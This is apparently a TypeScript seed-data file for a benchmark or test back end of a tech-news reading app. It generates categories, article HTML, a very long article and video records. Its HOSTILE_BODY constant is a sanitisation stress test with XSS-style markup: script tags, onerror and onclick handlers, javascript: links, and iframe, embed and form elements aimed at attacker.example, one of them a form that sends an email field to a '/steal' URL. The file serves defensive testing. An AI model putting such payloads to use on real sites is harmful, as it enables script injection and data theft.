import { demoConfig } from '../config';
import { imageUrl, publicUrl } from '../lib';
import { defineState } from '../state';
import type { FakeArticle } from './council';
import { seedId } from './people';
import { SEED_USERS as P } from './users';

// The public reading area: categories, articles with real HTML bodies, videos, and who
// bookmarked what. Dates count back from the moment of seeding, newest first.

export interface FakeCategory {
  _id?: string;
  id?: string;
  title: string;
}

/** A public article has the council article's shape. */
export type FakeReadingArticle = FakeArticle;

export interface FakeVideo {
  _id: string;
  videoId: string;
  title: string;
  publishedAt: string;
  statistics: { viewCount: string; likeCount: string };
  thumbnails: { high: { url: string } };
}

const HOUR = 3600_000;

export const slugOf = (text: string) =>
  text
    .toLowerCase()
    .replace(/[^a-z0-9]+/g, '-')
    .replace(/^-|-$/g, '');

const catId = (n: number) => seedId(50, n);

// Fintech comes with only an `id`, as some category records do.
const CATEGORIES: FakeCategory[] = [
  { _id: catId(1), title: 'AI' },
  { _id: catId(2), title: 'Cloud' },
  { _id: catId(3), title: 'Security' },
  { _id: catId(4), title: 'Data' },
  { _id: catId(5), title: 'Leadership' },
  { id: catId(6), title: 'Fintech' },
];

const AUTHORS = ['Nisha Kapoor', 'Marcus Hale', 'Aditi Rao', 'Samuel Osei', 'Leah Fischer'];

// Six headlines a category; the first of AI and the last of Leadership are the push tests'.
const HEADLINES: Record<string, string[]> = {
  AI: [
    'AI in Retail',
    'Small models, big savings',
    'What agents can and cannot do yet',
    'Evaluating LLMs before they ship',
    'The AI procurement checklist',
    'Copilots on the factory floor',
  ],
  Cloud: [
    'FinOps after the first bill shock',
    'Multi-cloud without the mess',
    'The quiet return of private cloud',
    'Kubernetes at ten: what stuck',
    'Serverless for the sceptical',
    'Edge computing meets the branch office',
  ],
  Security: [
    'Zero trust, one year in',
    'Passkeys are finally here',
    'Ransomware playbooks that worked',
    'Securing the software supply chain',
    'The CISO as a business partner',
    'Phishing drills people remember',
  ],
  Data: [
    'The lakehouse, explained plainly',
    'Data contracts in practice',
    'Real-time dashboards nobody reads',
    'Privacy engineering by default',
    'Synthetic data for testing',
    'Cleaning up the customer record',
  ],
  Leadership: [
    'Hiring engineers in a tight market',
    'Running a platform team',
    'Board conversations about technology risk',
    'Building a product culture in IT',
    'Mentoring the next CIOs',
    'Launch Day',
  ],
  Fintech: [
    'UPI goes abroad',
    'Open banking, three years on',
    'Fraud models that explain themselves',
    'Core banking in the cloud',
    'Embedded finance for small merchants',
    'Stablecoins and the treasury desk',
  ],
};

const PICKS = [
  'The year in enterprise technology',
  'Ten leaders on what comes next',
  'Inside the Velmo AI & Data Summit',
  'The reading list for new CIOs',
];

const para = (topic: string, n: number) =>
  [
    `Teams that moved early on ${topic.toLowerCase()} tell a similar story: the first pilot was cheap, the second was political, and the third decided whether the idea survived.`,
    `We spoke to practitioners in banking, retail and manufacturing about what it took to get ${topic.toLowerCase()} past the slide deck and into daily work.`,
    'Budgets are tighter than two years ago, so every project now arrives with a business case and a named owner, and most of them are measured within a quarter.',
    'The pattern that keeps coming back is a small team with the authority to change a process end to end, rather than a committee that reviews it.',
  ][n % 4];

/** A body with the shapes real articles carry: CR LF inside paragraphs, breaks, figures. */
function articleBody(title: string, i: number): string {
  const fig = (name: string, w: number, h: number) => imageUrl(`${name}-${i + 1}`, w, h);
  return [
    `<h2>${title}</h2>`,
    `<p>${para(title, i)} The source of this paragraph\r\nbreaks a line in the middle, as editors' tools do.</p>`,
    `<figure><img src="${fig('article-figure', 800, 600)}" width="800" height="600" alt="${title}" /><figcaption>Sized by its attributes.</figcaption></figure>`,
    `<p>${para(title, i + 1)}</p>`,
    '<h3>What the numbers say</h3>',
    `<p>Three findings stood out:<br>\r\nprojects with one owner finished sooner;<br>\r\nmeasured pilots won more budget;<br>\r\nand training mattered more than tools.</p>`,
    `<blockquote><p>“Start with a narrow problem and measure it in money.” <img class="wp-smiley" src="${imageUrl('smiley', 38, 38)}" alt="🙂" /></p></blockquote>`,
    `<figure><img src="${fig('article-chart', 600, 400)}" data-width="300" data-height="200" alt="A chart" /></figure>`,
    `<p>${para(title, i + 2)}\nRead <a href="https://www.velmomedia.example/research/${slugOf(title)}">the full research note</a>, write to <a href="mailto:editors@velmomedia.example">the editors</a> or browse <a href="/articles">our archive</a>.</p>`,
    `<figure><img src="${fig('article-photo', 720, 480)}" alt="On location" /></figure>`,
    `<h4>Further reading</h4>`,
    `<ul><li>Our guide to ${title.toLowerCase()}</li><li>Interviews from the summit floor</li></ul>`,
    `<figure><figcaption>A caption that comes before its picture.</figcaption><img src="${fig('article-late', 640, 360)}" width="640" height="360" alt="" /></figure>`,
    `<p>${para(title, i + 3)}</p>`,
  ].join('\r\n');
}

/** Markup no article should carry: every trick a body might try against the reader. */
const HOSTILE_BODY = [
  '<h2>Markup stress test</h2>',
  '<p>This article carries markup the app must draw safely.</p>',
  "<script>window.__hostile = 'script ran'; document.title = 'owned';</script>",
  `<img src="${imageUrl('hostile-pixel', 40, 40)}" onerror="window.__hostile = 'onerror ran'" onload="window.__hostile = 'onload ran'" />`,
  '<img src="not-a-real-image" onerror="window.__hostile = \'onerror ran\'" />',
  `<p><a href="javascript:window.__hostile='link ran'">Claim your prize</a> or <a href="https://www.velmomedia.example/safe" onclick="window.__hostile='onclick ran'">a safe link</a>.</p>`,
  '<iframe src="https://attacker.example/frame" width="600" height="400"></iframe>',
  '<style>body, p { display: none !important; } .footer { visibility: hidden; }</style>',
  '<div style="position:absolute;top:0;left:0;right:0;bottom:0;width:100%;height:100%;background:#ff0000;z-index:99999">Overlay over the footer</div>',
  '<p style="font-size:240px;color:#ff0000">Shouting</p>',
  `<figure><img src="${imageUrl('hostile-huge', 1200, 800)}" width="6000" height="4000" alt="Huge" /></figure>`,
  '<figure><img src="javascript:alert(1)" width="abc" height="-5" /></figure>',
  `<figure><img src="${imageUrl('hostile-odd', 400, 300)}" width="1e9" height="abc" /></figure>`,
  '<object data="https://attacker.example/x.swf"></object><embed src="https://attacker.example/y" />',
  '<form action="https://attacker.example/steal"><input name="email" value="you@example.com" /><button>Send</button></form>',
  '<p>The end of the stress test.</p>',
].join('\r\n');

/** About 200 KB with 40 figures: the benchmark's longest article. */
function longBody(): string {
  const parts: string[] = ['<h2>The state of enterprise technology, in depth</h2>'];
  for (let s = 0; s < 40; s++) {
    parts.push(`<h3>Chapter ${s + 1}</h3>`);
    for (let k = 0; k < 8; k++)
      parts.push(`<p>${para('enterprise technology', s + k).repeat(4)}</p>`);
    parts.push(
      `<figure><img src="${imageUrl(`long-read-${s + 1}`, 800, 450)}" width="800" height="450" alt="Figure ${s + 1}" /><figcaption>Figure ${s + 1}.</figcaption></figure>`,
    );
  }
  return parts.join('\r\n');
}

export const HOSTILE_SLUG = 'markup-stress-test';
export const LONG_SLUG = 'the-state-of-enterprise-technology-in-depth';

function seedReading() {
  const now = demoConfig.now();
  const pickId = demoConfig.editorsPickCategoryId;
  const categories: FakeCategory[] = [{ _id: pickId, title: "Editor's Pick" }, ...CATEGORIES];

  const rows: { title: string; category: FakeCategory; body?: string; slug?: string }[] = [];
  PICKS.forEach((title) => rows.push({ title, category: categories[0] }));
  // Interleave the categories, so every page of "All" mixes them.
  for (let k = 0; k < 6; k++) {
    for (const c of CATEGORIES) rows.push({ title: HEADLINES[c.title][k], category: c });
  }
  rows.push({
    title: 'Markup stress test: how the reader copes',
    category: CATEGORIES[2],
    body: HOSTILE_BODY,
    slug: HOSTILE_SLUG,
  });
  rows.push({
    title: 'The state of enterprise technology, in depth',
    category: CATEGORIES[3],
    body: longBody(),
    slug: LONG_SLUG,
  });

  const articles: FakeReadingArticle[] = rows.map((row, i) => {
    const slug = row.slug ?? slugOf(row.title);
    return {
      _id: seedId(51, i + 1),
      title: row.title,
      slug,
      articleBanner: imageUrl(`article-${i + 1}`, 1200, 630),
      category: row.category.title,
      categoryId: (row.category._id ?? row.category.id)!,
      author: AUTHORS[i % AUTHORS.length],
      publishedAt: new Date(now - (i * 7 + 1) * HOUR).toISOString(),
      articleContent: row.body ?? articleBody(row.title, i),
      link: `https://www.velmomedia.example/articles/${slug}?utm_source=app`,
      ...(i % 3 === 0 ? { pollyLink: publicUrl(`/audio/${slug}.wav`) } : {}),
    };
  });

  const VIDEO_TITLES = [
    'Velmo AI & Data Summit 2026: the keynote',
    'CIO roundtable: budgets for next year',
    'How a bank moved its core to the cloud',
    'Zero trust in twenty minutes',
    'Fireside chat: building platform teams',
    'The lakehouse explained',
    'Ransomware: a response rehearsal',
    'Startups to watch in fintech',
    'Women in tech leadership panel',
    'Edge AI in manufacturing',
    'Passkeys: the end of passwords?',
    'Data contracts, live demo',
    'Hiring engineers: a recruiter’s view',
    'Quantum computing for executives',
    'What the board asks about AI',
    'Observability on a budget',
    'UPI abroad: what changes',
    'Green IT: measuring carbon',
    'Copilots for developers, one year on',
    'Closing remarks from the summit',
    'Security awards night highlights',
    'Cloud costs: a FinOps clinic',
    'Designing for trust in AI products',
    'The year ahead in enterprise tech',
    'Platform engineering: paved roads',
    'Generative AI in customer service',
    'Open source in the enterprise',
    'Identity is the new perimeter',
    'Data centres and the power grid',
    'Low-code: who builds what',
    'Supply chains, seen by sensors',
    'The CFO’s guide to cloud contracts',
    'Kubernetes without the pager',
    'Ask the CISO: live Q&A',
  ];
  // The benchmark's long list: several hundred more after the real ones (SEED_MANY_VIDEOS=1, or
  // the SEED_MANY_EVENTS=1 the benchmark starts its back end with).
  if (process.env.SEED_MANY_VIDEOS === '1' || process.env.SEED_MANY_EVENTS === '1') {
    for (let n = 1; n <= 400; n++)
      VIDEO_TITLES.push(`Archive session ${n}: ${VIDEO_TITLES[n % 34]}`);
  }
  const videos: FakeVideo[] = VIDEO_TITLES.map((title, i) => ({
    _id: seedId(52, i + 1),
    // YouTube's ids have 11 characters.
    videoId:
      i < 99
        ? `vlm${String(i + 1).padStart(2, '0')}AbCdEf`
        : `vlm${String(i + 1).padStart(4, '0')}AbCd`,
    title,
    publishedAt: new Date(now - (i * 30 + 2) * HOUR).toISOString(),
    statistics: { viewCount: String(1200 + i * 377), likeCount: String(40 + i * 9) },
    thumbnails: { high: { url: imageUrl(`video-${i + 1}`, 480, 360) } },
  }));

  return {
    categories,
    articles,
    videos,
    articleBookmarks: new Map<string, Set<string>>([
      // Twelve here and one council article: two pages of articles.
      [P.priya, new Set([4, 9, 1, 2, 3, 5, 6, 7, 8, 10, 11, 12].map((i) => articles[i]._id))],
    ]),
    videoBookmarks: new Map<string, Set<string>>([
      [P.priya, new Set([1, 3, 5, 7].map((i) => videos[i]._id))],
    ]),
    subscribers: [] as string[],
  };
}

export type ReadingState = ReturnType<typeof seedReading>;
export const readingState = defineState('reading', seedReading);
